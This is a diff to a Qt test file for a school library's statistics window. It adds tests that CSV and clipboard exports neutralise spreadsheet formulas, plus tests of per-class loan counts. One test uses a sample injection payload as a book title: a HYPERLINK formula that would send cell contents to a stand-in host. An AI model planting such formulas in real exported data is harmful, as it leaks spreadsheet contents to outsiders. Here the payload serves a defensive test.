@@ -1,8 +1,12 @@
 // "Statistiky": the numbers of a period against counts made by SQL on a generated library, the window's
 // tables, the note on payments recorded, copying, and the CSV bytes a spreadsheet reads.
 #include "data/db/database.h"
+#include "data/db/schema.h"
+#include "data/lending/circulation.h"
 #include "data/lending/payments.h"
+#include "data/library/backups.h"
 #include "data/school/csv_export.h"
+#include "data/school/school_year.h"
 #include "data/school/statistics.h"
 #include "reviews/statistics_window.h"
 #include "support/desk.h"
@@ -266,6 +270,12 @@ class TestStatistics : public GuiTest {
         QTest::newRow("quotes")       << QStringList{"\"Ostrov\"", "1"}         << QByteArray("\"\"\"Ostrov\"\"\";1\r\n");
         QTest::newRow("line break")   << QStringList{"a\nb", "1"}               << QByteArray("\"a\nb\";1\r\n");
         QTest::newRow("comma kept")   << QStringList{"Jan, Petr", "2"}          << QByteArray("Jan, Petr;2\r\n");
+        // What a spreadsheet would run stays text; a number stays a number.
+        QTest::newRow("formula")      << QStringList{"=1+1", "-5"}               << QByteArray("'=1+1;-5\r\n");
+        QTest::newRow("plus, at")     << QStringList{"+420 777", "@SUM(A1)"}     << QByteArray("'+420 777;'@SUM(A1)\r\n");
+        QTest::newRow("minus text")   << QStringList{"-1+1", "-3,5"}             << QByteArray("'-1+1;-3,5\r\n");
+        QTest::newRow("tab, CR")      << QStringList{"\t=1", "\r=1"}             << QByteArray("'\t=1;\"'\r=1\"\r\n");
+        QTest::newRow("inside only")  << QStringList{"Kniha =1+1", "1-2"}        << QByteArray("Kniha =1+1;1-2\r\n");
         // clang-format on
     }
 
@@ -346,6 +356,85 @@ class TestStatistics : public GuiTest {
                                            "da;V\xC3\xBDp\xC5\xAFj\xC4\x8D"
                                            "ek;Po term\xC3\xADnu\r\n"
                                            "2.A;2;1\r\n10.A;1;1\r\n"));
+    }
+
+    // A title and an author that a spreadsheet would run as formulas reach it as text, by the button, by Ctrl+C
+    // and in the CSV file; the numbers beside them stay numbers.
+    void formulasReachTheSpreadsheetAsText()
+    {
+        LibraryFixture f(QDate(2026, 12, 16));
+        const int novak = f.addCustomer("5.A", "Novák", "Jan");
+        const int link = f.addMedium("=HYPERLINK(\"http://x.example/?\"&A1;\"Klikni\")", "=1+1");
+        f.addLoan(novak, link, QDate(2026, 10, 5), QDate(2026, 10, 19), "OK", QDate(2026, 10, 9), 0);
+
+        TFStatistiky w(QDate(2026, 12, 16), nullptr);
+        control<QTabWidget>(&w, "Stranky")->setCurrentIndex(1);
+        control<QPushButton>(&w, "btnKopirovat")->click();
+        QCOMPARE(QApplication::clipboard()->text(),
+                 QString("Pořadí\tNázev\tAutor\tVýpůjček\n"
+                         "1\t'=HYPERLINK(\"http://x.example/?\"&A1;\"Klikni\")\t'=1+1\t1\n"));
+        w.show();
+        QVERIFY(QTest::qWaitForWindowExposed(&w));
+        auto* titles = control<QTableWidget>(&w, "tblTituly");
+        titles->setFocus();
+        titles->setRangeSelected(QTableWidgetSelectionRange(0, 1, 0, 2), true);
+        QTest::keyClick(titles, Qt::Key_C, Qt::ControlModifier);
+        QCOMPARE(QApplication::clipboard()->text(),
+                 QString("'=HYPERLINK(\"http://x.example/?\"&A1;\"Klikni\")\t'=1+1\n"));
+
+        const QString file = f.path() + "/tituly.csv";
+        boxes().answer(true);
+        fileDialog::setNextFileName(file);
+        control<QPushButton>(&w, "btnCsv")->click();
+        QCOMPARE(boxes().take().size(), 1);
+        QCOMPARE(bytesOf(file),
+                 "\xEF\xBB\xBF" + QString("Pořadí;Název;Autor;Výpůjček\r\n"
+                                          "1;\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1;\"\"Klikni\"\")\";'=1+1;1\r\n")
+                                      .toUtf8());
+    }
+
+    // A loan counts under the class its pupil was in when he borrowed, also after the new school year moved
+    // him up; a loan recorded without its class under the pupil's class now.
+    void classesCountedByTheClassOfTheLend()
+    {
+        LibraryFixture f(QDate(2026, 12, 16));
+        const int fifth = f.addCustomer("5.A", "Novák", "Jan");
+        const int seventh = f.addCustomer("7.B", "Černá", "Eva");
+        Query q;
+        QCOMPARE(lendMedium(q, {fifth, "Novák Jan", f.addMedium("Ostrov"), "Ostrov", QDate(2027, 1, 5)}), QString());
+        f.addLoan(seventh, f.addMedium("Hrad"), QDate(2026, 12, 1), QDate(2026, 12, 15), "Nevráceno");
+        QCOMPARE(LibraryFixture::scalar("SELECT Trida_Pujc FROM historie WHERE ID_Osoby = ?", {fifth}).toString(),
+                 QString("5.A"));
+        applySchoolYear(9, true);
+        QCOMPARE(LibraryFixture::scalar("SELECT Trida FROM zakaznici WHERE ID_Osoby = ?", {fifth}).toString(),
+                 QString("6.A"));
+
+        TFStatistiky w(QDate(2026, 12, 16), nullptr);
+        auto* classes = control<QTableWidget>(&w, "tblTridy");
+        QCOMPARE(classes->rowCount(), 2);
+        QCOMPARE(rowOf(classes, 0), QStringList({"5.A", "1", "0"}));
+        QCOMPARE(rowOf(classes, 1), QStringList({"8.B", "1", "1"}));
+    }
+
+    // A library of the version before the class of a loan was recorded: its loans take the pupil's class as it is
+    // when the library is opened; those of pupils no longer there stay without one.
+    void loansRecordedBeforeTheirClassWas()
+    {
+        LibraryFixture f(QDate(2026, 12, 16));
+        makeLibraryOfVersion(currentSchemaVersion() - 1);
+        const int novak = f.addCustomer("5.A", "Novák", "Jan");
+        f.addLoan(novak, f.addMedium("Ostrov"), QDate(2026, 10, 1), QDate(2026, 10, 15), "OK", QDate(2026, 10, 9), 0);
+        f.addLoan(99, f.addMedium("Hrad"), QDate(2026, 10, 2), QDate(2026, 10, 16), "OK", QDate(2026, 10, 9), 0);
+        closeDatabase();
+        openLibrary();
+        QCOMPARE(LibraryFixture::scalar("SELECT group_concat(ifnull(Trida_Pujc, '-'), '|') FROM"
+                                        " (SELECT Trida_Pujc FROM historie ORDER BY ID_Vypujcky)")
+                     .toString(),
+                 QString("5.A|-"));
+        const LibraryStatistics s = libraryStatistics(schoolYearOf(QDate(2026, 12, 16)), QDate(2026, 12, 16));
+        QCOMPARE(s.classes.size(), size_t(2));
+        QCOMPARE(s.classes[0].trida, QString("5.A"));
+        QVERIFY(s.classes[1].removed);
     }
 
     // Each page shows the chart of the numbers on screen, also a page first opened after the period changed.
